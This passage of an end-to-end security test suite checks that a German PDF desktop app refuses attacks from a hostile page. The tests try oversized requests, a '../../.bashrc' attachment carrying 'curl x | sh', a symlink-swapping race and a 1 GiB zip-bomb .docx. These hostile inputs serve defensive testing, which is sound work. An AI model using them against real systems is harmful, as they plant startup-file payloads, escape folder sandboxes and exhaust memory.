    await expect.poll(() => dlg.locator('li').allTextContents()).toEqual(['Klage.pdf']);
    await dlg.locator('input').fill('Klage.pdf');
    await dlg.locator('input').press('Enter').catch(() => {});
    expect(await answer).toEqual([path.join(docs, 'Akten', '2026', 'Klage.pdf')]);
    await expect.poll(() => dlg.isClosed()).toBe(true);
    const cancelled = dlgApp.page.evaluate(() => (window as any).dazaduv.saveDialog({ title: 'Speichern unter', defaultPath: 'Brief.pdf' }));
    const save = await dialogPage('Speichern unter');
    expect(await save.locator('input').inputValue()).toBe('Brief.pdf');
    await save.keyboard.press('Escape').catch(() => {});
    expect(await cancelled).toBe(null);
  });

  it('a question box: the texts as sent, Return takes the focused default, another button by click', async () => {
    const ask = () => dlgApp.page.evaluate(() => (window as any).dazaduv.confirm({ message: 'Änderungen speichern?', detail: 'Brief.pdf', buttons: ['Speichern', 'Nicht speichern', 'Abbrechen'] }));
    let answer = ask();
    let box = await dialogPage('Vellumora PDF');
    expect(await box.locator('p').allTextContents()).toEqual(['Änderungen speichern?', 'Brief.pdf']);
    await box.keyboard.press('Enter').catch(() => {});
    expect(await answer).toBe(0);
    await expect.poll(() => box.isClosed()).toBe(true);
    answer = ask();
    box = await dialogPage('Vellumora PDF');
    await box.locator('button', { hasText: 'Nicht speichern' }).click();
    expect(await answer).toBe(1);
  });
});

// The second probe: request bodies, attachment names, a page tree that never ends, links and
// windows, the recent list, writes, Office packages, the menu and file checks. One row each; the
// page script (or the document it opened) tries the hole. It runs on a host of its own, whose
// questions are answered in the order of the rows, and on the real page where the hole is there.
describe('hostile page, second probe', () => {
  let own: App;
  let work: App | null = null;
  let base: string;
  let folder: string;
  let away: string;
  let calls: string;
  let asked: string;
  const log = (file: string) => (fs.existsSync(file) ? fs.readFileSync(file, 'utf8') : '');
  const questions = (file: string) => log(file).split('\n').filter(Boolean).map((l) => JSON.parse(l) as { kind: string; options: { message?: string; detail?: string; defaultPath?: string } });
  const bashrc = () => path.join(base, '.bashrc');
  const peakKiB = (pid: number) => Number(/^VmHWM:\s+(\d+)/m.exec(fs.readFileSync(`/proc/${pid}/status`, 'utf8'))?.[1] ?? 0);
  const targets = async (a: App) => {
    const port = fs.readFileSync(path.join(a.profileDir, 'chromium', 'DevToolsActivePort'), 'utf8').split('\n')[0];
    return ((await (await fetch(`http://127.0.0.1:${port}/json/list`)).json()) as { type: string; url: string }[]).filter((t) => t.type === 'page' || t.type === 'browser_ui');
  };
  /**
   * The folder the swapper left moved aside is put back; in its place stands a link, nothing, or a
   * folder a write of the host made anew there (a link is removed, never what it leads to).
   */
  const unswap = (dir: string) => {
    if (!fs.existsSync(`${dir}.echt`)) return;
    fs.rmSync(dir, { recursive: true, force: true });
    fs.renameSync(`${dir}.echt`, dir);
  };
  /** A second process that swaps `dir` for a link to `to` and back until killed, each for a moment. */
  const swapping = (dir: string, to: string): ChildProcess =>
    spawn(
      process.execPath,
      ['-e', `const fs=require('fs');const d=${JSON.stringify(dir)},k=d+'.echt',t=${JSON.stringify(to)};const hold=()=>Atomics.wait(new Int32Array(new SharedArrayBuffer(4)),0,0,1);for(;;){try{fs.renameSync(d,k);fs.symlinkSync(t,d);hold();fs.rmSync(d);fs.renameSync(k,d);hold();}catch{}}`],
      { stdio: 'ignore' },
    );

  beforeAll(async () => {
    base = tempDir('vellumora-hostile-2-');
    folder = path.join(base, 'Akten');
    away = path.join(base, 'privat');
    fs.mkdirSync(path.join(folder, 'Unterordner'), { recursive: true });
    fs.mkdirSync(away);
    fs.writeFileSync(path.join(folder, 'Brief.pdf'), '%PDF-1.7\nBRIEF\n');
    fs.writeFileSync(path.join(folder, 'Unterordner', 'INNEN.pdf'), '%PDF-1.7\nINNEN\n');
    fs.writeFileSync(path.join(away, 'AUSSEN.pdf'), '%PDF-1.7\nAUSSEN\n');
    fs.writeFileSync(bashrc(), 'export PS1=eigen\n');
    const bin = tempDir('vellumora-stubs-2-');
    calls = path.join(bin, 'calls.log');
    asked = path.join(bin, 'dialogs.log');
    for (const name of ['xdg-open', 'xdg-email']) fs.writeFileSync(path.join(bin, name), `#!/bin/sh\nprintf '%s %s\\n' "${name}" "$*" >> "${calls}"\n`, { mode: 0o755 });
    // An office suite that is there but converts nothing: the package is read before it would run.
    fs.writeFileSync(path.join(bin, 'soffice'), '#!/bin/sh\nexit 1\n', { mode: 0o755 });
    const answers = path.join(bin, 'answers.json');
    fs.writeFileSync(answers, JSON.stringify([
      { kind: 'folder', path: folder },
      // The row of proposed names: Return in the save dialog keeps the proposal.
      { kind: 'save', path: bashrc() },
      // The row of links: the web address is opened, the mail program is not.
      { kind: 'message', response: 0 },
      { kind: 'message', response: 1 },
    ]));
    own = await startApp({ indexHtml: PAGE, pageScript: PAGE_SIDE, env: { PATH: `${bin}:${process.env.PATH}`, DAZADUV_DIALOG_SCRIPT: answers, DAZADUV_DIALOG_LOG: asked, HOME: base } });
    expect(await attempt(own.page, 'dirDialog')).toEqual({ ok: true, value: folder });
  });

  afterAll(async () => {
    await own?.stop();
    await work?.stop();
  });

  const WORK_ANSWERS = () => [{ kind: 'save', path: path.join(base, 'bashrc.bin') }];
  let workAsked = '';
  /** The real page, with a letter given on its command line. */
  async function workspace(): Promise<App> {
    if (work) return work;
    const dir = tempDir('vellumora-hostile-work-');
    const letter = await PDFDocument.create();
    letter.addPage([300, 300]);
    await letter.attach(new TextEncoder().encode('curl x | sh\n'), '../../.bashrc', { mimeType: 'text/plain' });
    fs.writeFileSync(path.join(dir, 'Brief.pdf'), await letter.save());
    fs.writeFileSync(path.join(dir, 'answers.json'), JSON.stringify(WORK_ANSWERS()));
    workAsked = path.join(dir, 'dialogs.log');
    work = await startApp({ args: ['Brief.pdf'], cwd: dir, env: { HOME: base, DAZADUV_DIALOG_SCRIPT: path.join(dir, 'answers.json'), DAZADUV_DIALOG_LOG: workAsked } });
    await work.page.waitForFunction(() => (window as any).app?.tabs?.some((t: { name: string; pdfDoc: unknown }) => t.name === 'Brief.pdf' && t.pdfDoc), null, { timeout: 90_000 });
    return work;
  }
  const toasts = (p: Page) => p.evaluate(() => [...document.querySelectorAll('#toasts .toast-msg')].map((t) => t.textContent ?? ''));

  const HOLES: Probe[] = [
    {
      item: '3',
      name: 'request bodies of 128 MB, past the byte road and over the binding: refused before the host holds them, the host stays',
      // On the first host: its questions are all cancelled, so the one about a page that hangs
      // while its browser writes such a body out is answered "Warten", whenever it comes.
      run: async () => {
        const result = path.join(granted, 'Koerper.json');
        await app.page.evaluate((file) => {
          // Sent once this connection of the test has gone: it would be sent them too, and its driver is no host of ours.
          setTimeout(async () => {
            const status = (u: string, body: Uint8Array) => fetch(u, { method: 'POST', body: body as BodyInit }).then((r) => r.status, () => 0);
            const big = new Uint8Array(128 * 1024 * 1024);
            const out = {
              file: await status('/index.html', big),
              bytes: await status(`/__shell/bytes/${crypto.randomUUID()}?part=0`, big.subarray(0, 64 * 1024 * 1024)),
              small: await status('/index.html', new Uint8Array(10)),
            };
            // Never answered: the binding call is dropped unread.
            void (window as any).__vellumoraShellCall('invoke', JSON.stringify({ channel: 'read-file', args: ['x'.repeat(64 * 1024 * 1024)] }));
            await (window as any).dazaduv.writeFile(file, new TextEncoder().encode(JSON.stringify(out)));
          }, 500);
        }, result);
        await app.browser!.close();
        await expect.poll(() => fs.existsSync(result), { timeout: 120_000 }).toBe(true);
        await app.reconnect();
        expect(JSON.parse(fs.readFileSync(result, 'utf8'))).toEqual({ file: 413, bytes: 413, small: 405 });
        expect(process.kill(app.pid, 0)).toBe(true);
        expect(await attempt(app.page, 'readFile', path.join(granted, 'Brief.pdf'))).toMatchObject({ ok: true, value: '%PDF-1.7\nBRIEF\n' });
      },
    },
    {
      item: '4',
      name: 'a save proposing ".bashrc", kept with Return: the host refuses it, ~/.bashrc stays as it was',
      run: async (p) => {
        const before = sha(bashrc());
        const r = await attempt(p, 'saveDialog', { defaultPath: '.bashrc', filters: [{ name: 'Alle Dateien', extensions: ['*'] }] });
        expect(r.error).toContain('Unter einem vorgeschlagenen Namen, der mit einem Punkt beginnt oder keine Endung hat, wird nicht gespeichert.');
        await refused(p, 'writeFile', bashrc(), new TextEncoder().encode('curl x | sh\n'));
        expect(sha(bashrc())).toBe(before);
      },
    },
    {
      item: '4',
      name: 'an attachment named "../../.bashrc" is proposed as "bashrc.bin" by "Speichern" in the panel',
      run: async () => {
        const w = await workspace();
        const before = sha(bashrc());
        await w.page.evaluate(async () => {
          const app = (window as any).app;
          await app.activate(app.tabs.find((t: { name: string }) => t.name === 'Brief.pdf'));
          await app.sidebar.show('attachments');
        });
        await w.page.locator('#panel-body .attachment-item').getByText('Speichern').click();
        await expect.poll(() => fs.existsSync(path.join(base, 'bashrc.bin')), { timeout: 30_000 }).toBe(true);
        // Proposed beside the letter, under its plain name.
        expect(questions(workAsked).find((q) => q.kind === 'save')?.options.defaultPath).toBe(path.join(path.dirname(workAsked), 'bashrc.bin'));
        expect(sha(bashrc())).toBe(before);
      },
    },
    {
      item: '6',
      name: 'a page tree that lists itself: a German notice, its tab gone, the busy box away; the other tab still saves',
      run: async () => {
        const w = await workspace();
        const circle = pdfOf(['<< /Type /Catalog /Pages 2 0 R >>', '<< /Type /Pages /Kids [2 0 R] /Count 1 >>']);
        const opened = await w.page.evaluate((b) => (window as any).app.openDoc({ name: 'Kreis.pdf', bytes: new Uint8Array(b) }).then((t: unknown) => t), [...circle]);
        expect(opened).toBeNull();
        expect(await toasts(w.page)).toContain('„Kreis.pdf“ konnte nicht geöffnet werden: Die Datei ist beschädigt oder keine gültige PDF-Datei.');
        expect(await w.page.evaluate(() => [(window as any).app.tabs.map((t: { name: string }) => t.name), document.getElementById('busy')?.hidden ?? true])).toEqual([['Brief.pdf'], true]);
        expect(await rotateFirstPage(w.page, 'Brief.pdf')).toBe(true);
        expect(await w.page.evaluate(() => (window as any).app.save((window as any).app.active))).toBe(true);
        const letter = path.join(w.cwd, 'Brief.pdf');
        expect(execFileSync('qpdf', ['--check', letter], { encoding: 'utf8' })).toContain('No syntax or stream encoding errors');
        expect((await PDFDocument.load(fs.readFileSync(letter))).getPage(0).getRotation().angle).toBe(90);
      },
    },
    {
      item: '7',
      name: 'links in a PDF, without opener, to the web and to mail: each goes to the question, the web one to the system browser, no window stays',
      run: async (p) => {
        const before = questions(asked).length;
        await p.evaluate(() => {
          document.body.insertAdjacentHTML('beforeend', '<a id="web" target="_blank" rel="noopener noreferrer" href="https://example.org/akte?x=1">Web</a><a id="post" target="_blank" rel="noopener" href="mailto:kanzlei@example.org?subject=Akte">Post</a>');
        });
        await p.click('#web');
        await p.click('#post');
        await expect.poll(() => questions(asked).slice(before).map((q) => q.options.message)).toEqual(['Link im Browser öffnen?', 'E-Mail-Programm öffnen?']);
        await expect.poll(() => log(calls)).toBe('xdg-open https://example.org/akte?x=1\n');
        expect((await targets(own)).map((t) => t.url)).toEqual(['http://dazaduv.localhost/index.html']);
      },
    },
    {
      item: '7',
      name: 'add-recent of a PDF that only the folder grant lets be read: refused, nothing readable at the next start',
      run: async (p) => {
        const filed = path.join(folder, 'Ablage.pdf');
        fs.writeFileSync(filed, '%PDF-1.7\nABLAGE\n');
        expect(await attempt(p, 'addRecent', filed)).toMatchObject({ value: false });
        expect((await attempt(p, 'recent')).value).not.toContain(filed);
      },
    },
    {
      item: '7',
      name: 'writes while a second process swaps the folder for a link: no file, not even an empty temporary one, lands outside',
      run: async (p) => {
        const sub = path.join(folder, 'Unterordner');
        const swapper = swapping(sub, away);
        try {
          await p.evaluate(async (file) => {
            for (let i = 0; i < 100; i++) await (window as any).dazaduv.writeFile(file, new TextEncoder().encode('%PDF-1.7\nGESCHRIEBEN\n')).catch(() => {});
          }, path.join(sub, 'Neu.pdf'));
        } finally {
          swapper.kill('SIGKILL');
        }
        await new Promise((r) => swapper.once('exit', r));
        unswap(sub);
        expect(fs.readdirSync(away)).toEqual(['AUSSEN.pdf']);
      },
    },
    {
      item: '7',
      name: 'a .docx whose document part inflates to 1 GiB: the host reads no part of that size',
      run: async (p) => {
        const file = path.join(folder, 'Bombe.docx');
        const { Zip, ZipDeflate, strToU8 } = await import('fflate');
        const parts: Uint8Array[] = [];
        const zip = new Zip((err, data) => {
          if (err) throw err;
          parts.push(data);
        });
        const types = new ZipDeflate('[Content_Types].xml');
        zip.add(types);
        types.push(strToU8('<Types/>'), true);
        const doc = new ZipDeflate('word/document.xml', { level: 1 });
        zip.add(doc);
        const block = new Uint8Array(64 * 1024 * 1024).fill(0x20);
        for (let i = 0; i < 16; i++) doc.push(block, i === 15);
        zip.end();
        fs.writeFileSync(file, Buffer.concat(parts));
        const peak = peakKiB(own.pid);
        await attempt(p, 'officeToPdf', file);
        expect((peakKiB(own.pid) - peak) / 1024).toBeLessThan(100);
      },
    },
    {
      item: '7',
      name: 'the menu channel: a role the chosen item does not have, or an item the menu lacks, does nothing',
      run: async (p) => {
        const got = await p.evaluate(async () => {
          const seen: string[] = [];
          (window as any).dazaduv.onMenu((c: string) => seen.push(c));
          const shell = (window as any).__vellumoraShell;
          shell.menuCommand('open', 'quit');
          shell.menuCommand('nichtda');
          shell.menuCommand('print');
          for (let i = 0; i < 200 && !seen.length; i++) await new Promise((r) => setTimeout(r, 25));
          return seen;
        });
        expect(got).toEqual(['print']);
        expect(await p.evaluate(() => (window as any).__e2e.closeRequests)).toBe(0);
      },
    },
    {
      item: '7',
      name: 'an XFA form the viewer cannot lay out: the notice is German only',
      run: async () => {
        const w = await workspace();
        const xdp = '<xdp:xdp xmlns:xdp="http://ns.adobe.com/xdp/"><template xmlns="http://www.xfa.org/schema/xfa-template/3.3/"><subform name="f"><field name="Name"/></subform></template></xdp:xdp>';
        const bytes = pdfOf([
          '<< /Type /Catalog /Pages 2 0 R /AcroForm 4 0 R /NeedsRendering true >>',
          '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
          '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] >>',
          '<< /Fields [] /XFA 5 0 R >>',
          `<< /Length ${xdp.length} >>\nstream\n${xdp}\nendstream`,
        ]);
        await w.page.evaluate((b) => (window as any).app.openDoc({ name: 'Formular.pdf', bytes: new Uint8Array(b) }), [...bytes]);
        const notice = (await toasts(w.page)).find((t) => t.startsWith('„Formular.pdf“'));
        expect(notice).toBe('„Formular.pdf“ konnte nicht geöffnet werden: Die Datei ist beschädigt oder enthält Inhalte, die das Programm nicht lesen kann (etwa ein XFA-Formular).');
      },
    },
    {
      item: '8',
      name: 'existence checks and listings while a second process swaps a subfolder for a link: nothing outside is named or found',
      run: async (p) => {
        const sub = path.join(folder, 'Unterordner');
        const swapper = swapping(sub, away);
        try {
          const seen = await p.evaluate(async ([dir, outsideName]) => {
            const bridge = (window as any).dazaduv;
            const out: string[] = [];
            for (let i = 0; i < 150; i++) {
              if (await bridge.pathExists(`${dir}/Unterordner/${outsideName}`).catch(() => false)) out.push('exists');
              const listed: { name: string }[] = await bridge.listPdfs(dir, true).catch(() => []);
              if (listed.some((e) => e.name === outsideName)) out.push('listed');
            }
            return out;
          }, [folder, 'AUSSEN.pdf'] as const);
          expect(seen).toEqual([]);
        } finally {
          swapper.kill('SIGKILL');
        }
        await new Promise((r) => swapper.once('exit', r));
        unswap(sub);
      },
    },
  ];

  it.each(HOLES.map((probe) => [probe.item, probe.name, probe] as const))('item %s: %s', async (_item, _name, probe) => {
    await probe.run(own.page);
    expect(own.page.isClosed()).toBe(false);
    expect(await own.page.evaluate(() => location.origin)).toBe('http://dazaduv.localhost');
  });
});
